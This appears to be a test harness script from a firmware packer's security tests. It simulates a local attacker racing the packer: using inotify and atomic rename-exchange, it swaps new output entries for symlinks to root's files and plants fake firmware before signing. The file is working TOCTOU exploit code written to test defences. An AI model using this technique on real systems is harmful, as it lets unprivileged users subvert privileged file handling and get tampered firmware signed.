#!/usr/bin/python3
# SPDX-License-Identifier: Apache-2.0
# Another user on the packer's host, with write access to the directory OUT is
# written into. Every entry that appears there (but OUT itself, which the
# packer may replace as it likes) is swapped, in one step, for one of its own:
# a directory holding update.swu and bundle/ as links to root's files, or a
# link to root's file in place of a file. A directory swapped in before a
# signing tool starts gets the attacker's firmware.bin once that tool runs.
#   race_attacker.py DROP OUT_NAME VICTIM_FILE VICTIM_DIR LOG READY STOP [STARTED]
# LOG gets "seen NAME" for every new entry, "swapped NAME" and "planted NAME"
# for what was done to it; READY is made once the watch is in place; the run
# ends when STOP appears, or after a minute.
import ctypes
import os
import select
import struct
import sys
import time

IN_CREATE, IN_MOVED_TO = 0x100, 0x080
AT_FDCWD, RENAME_EXCHANGE = -100, 2
DECOYS = 16

drop, out_name, victim_file, victim_dir, log_path, ready, stop = sys.argv[1:8]
started = sys.argv[8] if len(sys.argv) > 8 else ""
libc = ctypes.CDLL(None, use_errno=True)


def log(line):
    with open(log_path, "a") as f:
        f.write(line + "\n")


def exchange(a, b):
    if libc.renameat2(AT_FDCWD, a.encode(), AT_FDCWD, b.encode(), RENAME_EXCHANGE) != 0:
        raise OSError(ctypes.get_errno(), os.strerror(ctypes.get_errno()), a)


# The decoys are made before the watch, so a swap takes one system call.
dir_decoys, link_decoys = [], []
for i in range(DECOYS):
    d = os.path.join(drop, "attacker-dir-%d" % i)
    os.mkdir(d)
    os.symlink(victim_file, os.path.join(d, "update.swu"))
    os.symlink(victim_dir, os.path.join(d, "bundle"))
    dir_decoys.append(d)
    link = os.path.join(drop, "attacker-link-%d" % i)
    os.symlink(victim_file, link)
    link_decoys.append(link)

fd = libc.inotify_init1(os.O_CLOEXEC)
if fd < 0 or libc.inotify_add_watch(fd, drop.encode(), IN_CREATE | IN_MOVED_TO) < 0:
    sys.exit("race_attacker: no inotify watch on %s" % drop)
open(ready, "w").close()


# After the signing tool started, firmware.bin in the swapped-in directory
# becomes the attacker's (that directory is the attacker's: root's files in it
# can be replaced).
def plant(path, name):
    deadline = time.monotonic() + 5
    while not os.path.exists(started) and time.monotonic() < deadline:
        time.sleep(0.005)
    fake = os.path.join(path, ".fw")
    with open(fake, "wb") as f:
        f.write(b"ATTACKER FIRMWARE\n")
    os.rename(fake, os.path.join(path, "firmware.bin"))
    log("planted " + name)


def attack(name):
    path = os.path.join(drop, name)
    if not os.path.lexists(path):
        return
    decoys = dir_decoys if os.path.isdir(path) and not os.path.islink(path) else link_decoys
    if not decoys:
        return
    try:
        exchange(decoys.pop(), path)
    except OSError as e:
        log("failed %s: %s" % (name, e))
        return
    log("swapped " + name)
    if started and decoys is dir_decoys:
        plant(path, name)


# A swap is itself a rename onto the name: each name is taken once.
handled = set()
deadline = time.monotonic() + 60
while not os.path.exists(stop) and time.monotonic() < deadline:
    if not select.select([fd], [], [], 0.05)[0]:
        continue
    buf = os.read(fd, 65536)
    at = 0
    while at < len(buf):
        _, _, _, length = struct.unpack_from("iIII", buf, at)
        name = buf[at + 16:at + 16 + length].split(b"\0", 1)[0].decode()
        at += 16 + length
        if not name or name.startswith("attacker-") or name in handled:
            continue
        handled.add(name)
        log("seen " + name)
        if name != out_name:
            attack(name)
